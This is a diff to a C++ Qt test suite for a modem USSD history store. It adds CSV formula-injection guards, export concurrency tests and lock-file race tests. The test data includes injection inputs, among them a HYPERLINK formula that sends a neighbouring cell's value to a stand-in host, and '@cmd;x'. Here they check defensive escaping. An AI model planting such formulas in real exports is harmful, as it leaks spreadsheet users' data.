@@ -5,16 +5,22 @@
 #include "storage/sims.h"
 
 #include <QDir>
+#include <QElapsedTimer>
 #include <QFile>
 #include <QFileInfo>
 #include <QLockFile>
 #include <QProcess>
+#include <QRegularExpression>
 #include <QSet>
 #include <QSysInfo>
 #include <QTemporaryDir>
 #include <QTest>
+#include <algorithm>
 #include <atomic>
+#include <chrono>
+#include <condition_variable>
 #include <memory>
+#include <mutex>
 #include <optional>
 #include <random>
 #include <thread>
@@ -25,6 +31,7 @@
 
 #include <cerrno>
 
+#include "fifo_release.h"
 #include "file_size_limit.h"
 #endif
 
@@ -100,6 +107,11 @@ QByteArray expected_csv(HistoryStore& s) {
             const Value& v = r.at(i);
             QByteArray field = v.is_real() ? parlune::base::repr_real(*v.real()).toUtf8()
                                            : v.text().value_or(QString()).toUtf8();
+            static const QRegularExpression number(
+                QStringLiteral("^[+-]?[0-9]+([.,][0-9]+)?([eE][+-]?[0-9]+)?$"));
+            if (v.is_text() && !field.isEmpty() && QByteArray("=+-@\t\r").contains(field[0]) &&
+                !number.match(QString::fromUtf8(field)).hasMatch())
+                field.prepend('\'');
             if (v.is_text() &&
                 (field.contains(';') || field.contains('"') || field.contains('\r') || field.contains('\n')))
                 field = '"' + field.replace("\"", "\"\"") + '"';
@@ -143,6 +155,31 @@ quint32 commits_of(const QString& path) {
     return quint32(quint8(b[0])) << 24 | quint32(quint8(b[1])) << 16 | quint32(quint8(b[2])) << 8 |
            quint32(quint8(b[3]));
 }
+
+// All parties wait until the last one arrives, round after round. (std::barrier's waits can miss their
+// wake-up with MinGW's libstdc++, which has no futex.)
+class Barrier {
+public:
+    explicit Barrier(int parties) : parties_(parties) {}
+    void arrive_and_wait() {
+        std::unique_lock lock(m_);
+        const quint64 generation = generation_;
+        if (++arrived_ == parties_) {
+            arrived_ = 0;
+            ++generation_;
+            cv_.notify_all();
+            return;
+        }
+        cv_.wait(lock, [&] { return generation_ != generation; });
+    }
+
+private:
+    std::mutex m_;
+    std::condition_variable cv_;
+    const int parties_;
+    int arrived_ = 0;
+    quint64 generation_ = 0;
+};
 
 Rows all_sims(HistoryStore& s) {
     return s._query(QStringLiteral("SELECT * FROM sims ORDER BY device_id"));
@@ -909,6 +946,9 @@ private Q_SLOTS:
                                    "fin\r\n",
                                    "\u0631\u0635\u064a\u062f\u0643 \u0665\u0660\u0660 \u062f\u062c",
                                    "\";\"",
+                                   "=2+3",
+                                   "-580",
+                                   "@cmd;x",
                                    QString(3000, u'x')};
         const QList<double> reals = {0.0, 2.5, 12.0, 1e-05, 1e16, 1.0 / 3, -0.5, 123456.789};
         s.transaction([&] {
@@ -932,6 +972,112 @@ private Q_SLOTS:
         const qint64 lines = s.export_csv(target);
         QCOMPARE(lines, qint64(expected.count("\r\n") - 1 - expected.count("fin\r\n")));
         QCOMPARE(read_all(target), expected);
+    }
+
+    // A text a French spreadsheet would run as a formula gets a leading "'"; a number as a whole stays.
+    void csv_formula_guard_data() {
+        QTest::addColumn<QString>("text");
+        QTest::addColumn<QByteArray>("field");  // as written in the file
+        QTest::newRow("sum") << "=2+3" << QByteArray("'=2+3");
+        QTest::newRow("link sending the next cell")
+            << "=HYPERLINK(\"http://x.example/?\"&E2,\"Solde\")"
+            << QByteArray("\"'=HYPERLINK(\"\"http://x.example/?\"\"&E2,\"\"Solde\"\")\"");
+        QTest::newRow("plus") << "+1+1" << QByteArray("'+1+1");
+        QTest::newRow("minus") << "-2+3" << QByteArray("'-2+3");
+        QTest::newRow("at") << "@SUM(A1:A9)" << QByteArray("'@SUM(A1:A9)");
+        QTest::newRow("tab") << "\t=1" << QByteArray("'\t=1");
+        QTest::newRow("carriage return, quoted") << "\r=1" << QByteArray("\"'\r=1\"");
+        QTest::newRow("separator, quoted") << "=A1;B1" << QByteArray("\"'=A1;B1\"");
+        QTest::newRow("lone sign") << "-" << QByteArray("'-");
+        QTest::newRow("amount with its unit") << "-580 DA" << QByteArray("'-580 DA");
+        QTest::newRow("two signs") << "--5" << QByteArray("'--5");
+        QTest::newRow("negative balance") << "-580" << QByteArray("-580");
+        QTest::newRow("international number") << "+213661000000" << QByteArray("+213661000000");
+        QTest::newRow("decimal point") << "-12.5" << QByteArray("-12.5");
+        QTest::newRow("decimal comma") << "-12,5" << QByteArray("-12,5");
+        QTest::newRow("exponent") << "-1e-05" << QByteArray("-1e-05");
+        QTest::newRow("sign inside") << "1-2" << QByteArray("1-2");
+        QTest::newRow("blank first") << " =1" << QByteArray(" =1");
+        QTest::newRow("line feed first, quoted only") << "\n=1" << QByteArray("\"\n=1\"");
+        QTest::newRow("empty") << "" << QByteArray("");
+        QTest::newRow("arabic") << "\u0631\u0635\u064a\u062f" << QString("\u0631\u0635\u064a\u062f").toUtf8();
+    }
+
+    void csv_formula_guard() {
+        QFETCH(QString, text);
+        QFETCH(QByteArray, field);
+        const QString path = new_db();
+        HistoryStore s(path);
+        FixedClock clock("2024-05-01 10:00:00");
+        // The operator's name as the modem gave it, and a reply.
+        const qint64 id = s.start_session("m1", text, "*100#", {.amount_da = -580});
+        s.add_step(id, 0, "*100#", text, "ussd", 1.5);
+        const QString target = QFileInfo(path).absolutePath() + "/guard.csv";
+        QCOMPARE(s.export_csv(target), 1);
+        const QByteArray line = read_all(target).split('\n').mid(1).join('\n');
+        QCOMPARE(line, "1;m1;" + field + ";manual;;-580;;*100#;open;0;2024-05-01 10:00:00;*100#;" + field +
+                           ";ussd;1.5;\r\n");
+    }
+
+    // While an export writes to a slow stick, the other users of the store (the badges, the top-up form, a
+    // dialogue recording its steps) are not held: the lock is never kept across a write to the file.
+    void csv_export_leaves_the_store_free() {
+        const QString path = new_db();
+        HistoryStore s(path);
+        s._exec(
+            "WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n WHERE i < 6000) "
+            "INSERT INTO sessions (id, modem_id, operator, initial_code, started_at, status) "
+            "SELECT i, 'm', 'Djezzy', '*100#', '2024-01-01 10:00:00', 'closed' FROM n");
+        s._exec(
+            "WITH RECURSIVE n(i) AS (SELECT 0 UNION ALL SELECT i + 1 FROM n WHERE i < 23999) "
+            "INSERT INTO steps (session_id, idx, ts, sent, received, source, elapsed) "
+            "SELECT i / 4 + 1, i % 4, '2024-01-01 10:00:00', '1', printf('%.200c', 'r'), 'ussd', 1.5 FROM n");
+        const QString target = QFileInfo(path).absolutePath() + "/slow.csv";
+        // About 6 MB written at a stick's pace: a pause before each piece.
+        constexpr int kPauseMs = 150;
+        std::atomic<int> pieces{0};
+        const parlune::base::ScopedPieceHook slow([&](qsizetype) {
+            ++pieces;
+            std::this_thread::sleep_for(std::chrono::milliseconds(kPauseMs));
+        });
+        std::atomic<bool> exporting{true};
+        std::atomic<qint64> longest_ms{0};
+        std::atomic<int> reads{0};
+        std::thread reader([&] {
+            while (exporting) {
+                // Every read begun during the export counts, also one the export's end let through.
+                QElapsedTimer t;
+                t.start();
+                s.list_sessions(std::nullopt, 5);
+                s.count_outcome("success");
+                const qint64 ms = t.elapsed();
+                ++reads;
+                longest_ms = std::max(longest_ms.load(), ms);
+                std::this_thread::sleep_for(std::chrono::milliseconds(5));
+            }
+        });
+        QElapsedTimer clock;
+        clock.start();
+        qint64 lines = 0;
+        try {
+            lines = s.export_csv(target);
+        } catch (...) {
+        }
+        const qint64 export_ms = clock.elapsed();
+        exporting = false;
+        reader.join();
+        QCOMPARE(lines, 24000);
+        QVERIFY2(pieces >= 5, qPrintable(QString::number(pieces)));
+        QVERIFY(export_ms >= pieces * kPauseMs);
+        // A read waits for one chunk's statement at most, never for the file.
+        QVERIFY2(reads > 10 && longest_ms < export_ms / 4,
+                 qPrintable(QStringLiteral("longest read %1 ms of %2 reads during an export of %3 ms")
+                                .arg(longest_ms.load())
+                                .arg(reads.load())
+                                .arg(export_ms)));
+        qInfo("longest read %lld ms of %d reads during an export of %lld ms", qint64(longest_ms.load()),
+              reads.load(), export_ms);
+        QCOMPARE(read_all(target), expected_csv(s));
     }
 
     // The export does not hold the whole file in memory: 50 MB of history cost it a few MB.
@@ -1346,6 +1492,142 @@ private Q_SLOTS:
         QCOMPARE(s.get_session(id)->status, QString("interrupted"));
         // The lock is ours now: a second copy is refused.
         QVERIFY_THROWS_EXCEPTION(AlreadyRunningError, HistoryStore{path});
+    }
+
+    // Copies started at the same moment over a lock file left by a crash (a double click while the first
+    // start is slow): whatever the lock file holds, exactly one copy takes the folder each time.
+    void one_holder_among_openers_at_once_data() {
+        QTest::addColumn<QByteArray>("content");  // "%1" stands for a process that has ended
+        QTest::newRow("dead, full form") << QByteArray("%1\ntest_storage\n\n");
+        QTest::newRow("dead, number only") << QByteArray("%1");
+        QTest::newRow("garbled") << QByteArray("\xff\xfe\x00zz");
+    }
+
+    void one_holder_among_openers_at_once() {
+        QFETCH(QByteArray, content);
+        QProcess gone;
+        gone.start(QStringLiteral(PARLUNE_CHILD_TOOL), {QStringLiteral("exit"), QStringLiteral("0")});
+        QVERIFY(gone.waitForStarted());
+        content.replace("%1", QByteArray::number(gone.processId()));
+        QVERIFY(gone.waitForFinished());
+        // In memory where the system has such a folder: the rounds cost no disk flushes.
+        QTemporaryDir shm(QStringLiteral("/dev/shm/parlune-XXXXXX"));
+        const QString path =
+            (shm.isValid() ? shm.path() : QFileInfo(new_db()).absolutePath()) + "/history.db";
+        constexpr int kOpeners = 32;
+#if defined(Q_OS_WIN)
+        constexpr int kRounds = 10;  // under Wine a round costs some 25 ms
+#elif defined(__SANITIZE_ADDRESS__) || defined(__SANITIZE_THREAD__)
+        constexpr int kRounds = 40;  // the fixed code's run, not the hunt for the race
+#else
+        constexpr int kRounds = 200;
+#endif
+        Barrier step(kOpeners + 1);
+        std::atomic<int> holders{0};
+        std::atomic<int> refused{0};
+        std::atomic<int> other_errors{0};
+        std::vector<std::thread> openers;
+        for (int t = 0; t < kOpeners; ++t) {
+            openers.emplace_back([&] {
+                for (int round = 0; round < kRounds; ++round) {
+                    step.arrive_and_wait();  // the stale lock file is in place
+                    std::unique_ptr<HistoryStore> store;
+                    try {
+                        store = std::make_unique<HistoryStore>(path);
+                        ++holders;
+                    } catch (const AlreadyRunningError&) {
+                        ++refused;
+                    } catch (...) {
+                        ++other_errors;
+                    }
+                    step.arrive_and_wait();  // every opener has its answer, the holders still hold
+                    step.arrive_and_wait();  // counted
+                    store.reset();
+                    step.arrive_and_wait();  // released
+                }
+            });
+        }
+        QList<int> per_round;
+        for (int round = 0; round < kRounds; ++round) {
+            QFile lock(path + ".lock");
+            if (!lock.open(QIODevice::WriteOnly) || lock.write(content) != content.size())
+                ++other_errors;
+            lock.close();
+            holders = 0;
+            step.arrive_and_wait();
+            step.arrive_and_wait();
+            per_round << holders.load();
+            step.arrive_and_wait();
+            step.arrive_and_wait();
+        }
+        for (auto& th : openers)
+            th.join();
+        QCOMPARE(other_errors.load(), 0);
+        const qsizetype wrong =
+            std::count_if(per_round.begin(), per_round.end(), [](int n) { return n != 1; });
+        QVERIFY2(wrong == 0, qPrintable(QStringLiteral("%1 of %2 rounds without exactly one holder (max %3)")
+                                            .arg(wrong)
+                                            .arg(kRounds)
+                                            .arg(*std::max_element(per_round.begin(), per_round.end()))));
+        QCOMPARE(refused.load(), kRounds * (kOpeners - 1));
+    }
+
+    // Something other than a file in the lock file's place: nothing tells whether another copy runs, so the
+    // opening is refused at once, naming the file and what it is, and never reported as "another copy".
+    void odd_lock_file_is_refused_data() {
+        QTest::addColumn<QString>("kind");
+        QTest::addColumn<int>("found");
+        QTest::newRow("folder") << "folder" << int(parlune::base::FileKind::Folder);
+#ifndef Q_OS_WIN
+        QTest::newRow("fifo") << "fifo" << int(parlune::base::FileKind::Fifo);
+        QTest::newRow("link to a file") << "link" << int(parlune::base::FileKind::Link);
+#endif
+    }
+
+    void odd_lock_file_is_refused() {
+        QFETCH(QString, kind);
+        QFETCH(int, found);
+        const QString path = new_db();
+        const QString lock = path + ".lock";
+        if (kind == "folder")
+            QVERIFY(QDir().mkpath(lock));
+#ifndef Q_OS_WIN
+        if (kind == "fifo")
+            QCOMPARE(::mkfifo(QFile::encodeName(lock).constData(), 0600), 0);
+        if (kind == "link") {
+            QVERIFY(QFile(path + ".elsewhere").open(QIODevice::WriteOnly));
+            QVERIFY(QFile::link(path + ".elsewhere", lock));
+        }
+#endif
+        QString message;
+        int kind_seen = -1;
+        QString lock_seen;
+        auto open = [&] {
+            try {
+                HistoryStore s(path);
+                message = "opened";
+            } catch (const LockFileError& e) {
+                message = e.message();
+                kind_seen = int(e.kind);
+                lock_seen = e.lock_path;
+            } catch (const std::exception& e) {
+                message = QString::fromUtf8(e.what());
+            }
+        };
+#ifndef Q_OS_WIN
+        QVERIFY2(ends_without_help(std::chrono::seconds(5), {lock}, open), "the opening waited on the pipe");
+#else
+        open();
+#endif
+        QCOMPARE(kind_seen, found);
+        QCOMPARE(lock_seen, QDir::toNativeSeparators(lock));
+        QVERIFY2(message.contains(QDir::toNativeSeparators(lock)), qPrintable(message));
+        QVERIFY2(message.contains("n'est pas un fichier ordinaire") &&
+                     message.contains(parlune::base::kind_text(parlune::base::FileKind(found))),
+                 qPrintable(message));
+        QVERIFY2(!message.contains("Une autre copie"), qPrintable(message));
+        QVERIFY(!QFile::exists(path));  // nothing opened, nothing created
+        QCOMPARE(parlune::base::entry_kind(lock), parlune::base::FileKind(found));
     }
 
     void lone_surrogate_stored_as_replacement_character() {
